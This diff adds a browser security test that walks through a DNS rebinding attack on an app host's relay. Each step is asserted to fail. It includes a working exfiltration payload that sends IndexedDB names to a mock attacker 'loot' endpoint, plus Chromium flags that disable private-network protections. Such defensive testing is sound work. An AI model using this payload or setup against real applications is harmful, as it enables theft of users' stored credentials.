@@ -1,0 +1,187 @@
+// The attack on the host's origin, step by step, in Chromium: a page of another site learns the
+// relay token by DNS rebinding, then opens a relay address whose target serves its script, which
+// would run as the app's own page and read the app's stored playlists. Each step must fail.
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import type { Browser, BrowserContext, Page, Request } from 'playwright-core';
+import { launchBrowser } from './support/browser';
+import { startAppHost } from './support/app-host';
+import type { RunningHost } from '../host/server';
+import { startLocalServer, type LocalServer } from '../test-support/local-server';
+import { relayAddress } from '../src/platform/http/relay-protocol';
+
+// The attacker's name; Chromium resolves it to this machine, as a rebinding DNS answer would.
+const EVIL = 'evil.test';
+const ATTACK_FLAGS = [
+  `--host-resolver-rules=MAP ${EVIL} 127.0.0.1`,
+  // Chromium's own guard for local addresses is not in every browser or web view; the host must hold without it.
+  '--disable-features=BlockInsecurePrivateNetworkRequests,PrivateNetworkAccessSendPreflights,PrivateNetworkAccessRespectPreflightResults,LocalNetworkAccessChecks',
+];
+
+/** The attacker's own server: its pages, the script it wants run as the app, and where loot arrives. */
+interface Attacker {
+  readonly server: LocalServer;
+  readonly port: string;
+  /** What reached the attacker's collection address. */
+  readonly loot: string[];
+  /** How often a relay (or anyone) fetched the script page. */
+  payloadFetches: number;
+}
+
+// Marks that it ran, then lists the page's databases and sends them home: in the app's origin
+// that is the app's store, whose key the page may use.
+const PAYLOAD = (port: string) => `<!doctype html><html><head><title>waiting</title></head><body><script>
+  document.title = 'ran';
+  indexedDB.databases().then((dbs) => fetch('http://127.0.0.1:${port}/loot?origin=' + encodeURIComponent(location.origin) + '&dbs=' + encodeURIComponent(JSON.stringify(dbs.map((d) => d.name))), { mode: 'no-cors' }));
+</script></body></html>`;
+
+async function startAttacker(): Promise<Attacker> {
+  const attacker = { loot: [] as string[], payloadFetches: 0 } as { loot: string[]; payloadFetches: number; server: LocalServer; port: string };
+  attacker.server = await startLocalServer((req, res) => {
+    const url = new URL(req.url ?? '/', 'http://attacker');
+    if (url.pathname === '/loot') {
+      attacker.loot.push(url.search);
+      res.writeHead(204).end();
+    } else if (url.pathname === '/payload') {
+      attacker.payloadFetches++;
+      res.writeHead(200, { 'Content-Type': 'text/html' }).end(PAYLOAD(attacker.port));
+    } else res.writeHead(200, { 'Content-Type': 'text/html' }).end('<!doctype html><html><body>a page of another site</body></html>');
+  });
+  attacker.port = new URL(attacker.server.url).port;
+  return attacker;
+}
+
+describe("an attack on the host's origin", () => {
+  let browser: Browser;
+  let host: RunningHost;
+  let attacker: Attacker;
+  let context: BrowserContext;
+  let hostPort: string;
+  const payloadAddress = () => `http://127.0.0.1:${attacker.port}/payload`;
+  const relayToPayload = () => relayAddress(host.url, host.token, payloadAddress());
+  /** Relay requests that have ended, with the host's status (none when the browser dropped the answer itself). */
+  const relayStatuses: (number | undefined)[] = [];
+
+  beforeAll(async () => {
+    [browser, host, attacker] = await Promise.all([launchBrowser(ATTACK_FLAGS), startAppHost(), startAttacker()]);
+    hostPort = new URL(host.url).port;
+    context = await browser.newContext();
+    const ended = (request: Request) => {
+      if (!request.url().startsWith(`${host.url}/__relay`)) return;
+      void request.response().then((response) => relayStatuses.push(response?.status()));
+    };
+    context.on('requestfinished', ended);
+    context.on('requestfailed', ended);
+    // The app has run here and stored a playlist with its password.
+    const app = await context.newPage();
+    await app.goto(`${host.url}/?e2e=1`);
+    await app.waitForFunction(() => globalThis.__noluE2e !== undefined);
+    await app.evaluate(async () => {
+      const prefs = await globalThis.__noluE2e!.openPreferences();
+      await prefs.setString('nolu_playlists', '[{"username":"alice","password":"s3cret"}]');
+    });
+    await app.close();
+  });
+  afterAll(async () => {
+    await browser?.close();
+    await Promise.all([host?.close(), attacker?.server.close()]);
+  });
+
+  /** A page of the attacker's site: `port` is the host's own port for the rebinding step. */
+  async function attackerPage(port: string): Promise<Page> {
+    const page = await context.newPage();
+    // The first answer for the name came from the attacker; only later requests reach this machine.
+    await page.route(`http://${EVIL}:${port}/start`, (route) => route.fulfill({ contentType: 'text/html', body: '<!doctype html><html><body>start</body></html>' }));
+    await page.goto(`http://${EVIL}:${port}/start`);
+    return page;
+  }
+
+  it('step 1: a page on another name resolved to the host (DNS rebinding) reads neither the page, its token, an asset nor the relay', async () => {
+    const page = await attackerPage(hostPort);
+    const answers = await page.evaluate(
+      async (relayPath) =>
+        Promise.all(['/', '/main', relayPath].map(async (path) => {
+          const answer = await fetch(path);
+          return { status: answer.status, body: await answer.text() };
+        })),
+      new URL(relayToPayload()).pathname + new URL(relayToPayload()).search,
+    );
+    for (const answer of answers) {
+      expect(answer.status).toBe(403);
+      expect(answer.body).not.toContain(host.token);
+    }
+    expect(attacker.payloadFetches).toBe(0);
+    await page.close();
+  });
+
+  it('step 2: with the token in hand, another site cannot open a relay address as a page, frame, fetch or media', async () => {
+    const page = await attackerPage(attacker.port);
+    relayStatuses.length = 0;
+    await page.evaluate((address) => {
+      for (const tag of ['iframe', 'video', 'img']) {
+        const element = document.createElement(tag) as HTMLIFrameElement;
+        element.src = address;
+        document.body.append(element);
+      }
+      void fetch(address, { mode: 'no-cors' }).catch(() => undefined);
+    }, relayToPayload());
+    await expect.poll(() => relayStatuses.length).toBe(4);
+    expect((await page.goto(relayToPayload()))?.status()).toBe(403);
+    // The host answered each with 403; the browser itself drops some answers to another site's media.
+    expect(relayStatuses.every((status) => status === undefined || status === 403)).toBe(true);
+    expect(attacker.payloadFetches).toBe(0);
+    await page.close();
+  });
+
+  it("step 3: the app's own page cannot be led to open a relay address as a page or a frame either", async () => {
+    const app = await context.newPage();
+    await app.goto(`${host.url}/`);
+    relayStatuses.length = 0;
+    const popup = context.waitForEvent('page');
+    await app.evaluate((address) => {
+      const frame = document.createElement('iframe');
+      frame.src = address;
+      document.body.append(frame);
+      window.open(address);
+    }, relayToPayload());
+    const opened = await popup;
+    await expect.poll(() => relayStatuses).toEqual([403, 403]);
+    expect(attacker.payloadFetches).toBe(0);
+    await Promise.all([opened.close(), app.close()]);
+  });
+
+  it('step 4: a relay answer that were shown as a page anyway runs no script and has no origin of the app', async () => {
+    const page = await context.newPage();
+    // A browser that does not say what a request is for (no Sec-Fetch headers) would be given the
+    // answer: fetch it that way and show it as the page, with the relay's own headers.
+    await page.route('**/__relay?**', async (route) => {
+      const headers = Object.fromEntries(Object.entries(route.request().headers()).filter(([name]) => !name.startsWith('sec-fetch-')));
+      await route.fulfill({ response: await route.fetch({ headers }) });
+    });
+    const opened = await page.goto(relayToPayload());
+    expect(opened?.status()).toBe(200);
+    expect(opened?.headers()['content-security-policy']).toBe('sandbox');
+    expect(attacker.payloadFetches).toBe(1);
+    // An inline script runs while the page is parsed, long before it has loaded.
+    expect(await page.title()).toBe('waiting');
+    expect(await page.evaluate(() => window.origin)).toBe('null');
+    await page.close();
+  });
+
+  it("step 5: another site cannot frame the app's page", async () => {
+    const page = await attackerPage(attacker.port);
+    const framed = page.waitForResponse((response) => response.url() === `${host.url}/`);
+    await page.evaluate((address) => {
+      const frame = document.createElement('iframe');
+      frame.src = address;
+      document.body.append(frame);
+    }, `${host.url}/`);
+    expect((await framed).headers()['content-security-policy']).toBe("frame-ancestors 'none'");
+    await expect.poll(() => page.frames().length).toBe(2);
+    await expect.poll(() => page.frames()[1]!.url()).toMatch(/^chrome-error:/);
+    await page.close();
+  });
+
+  it('and nothing of the app ever reached the attacker', () => {
+    expect(attacker.loot).toEqual([]);
+  });
+});
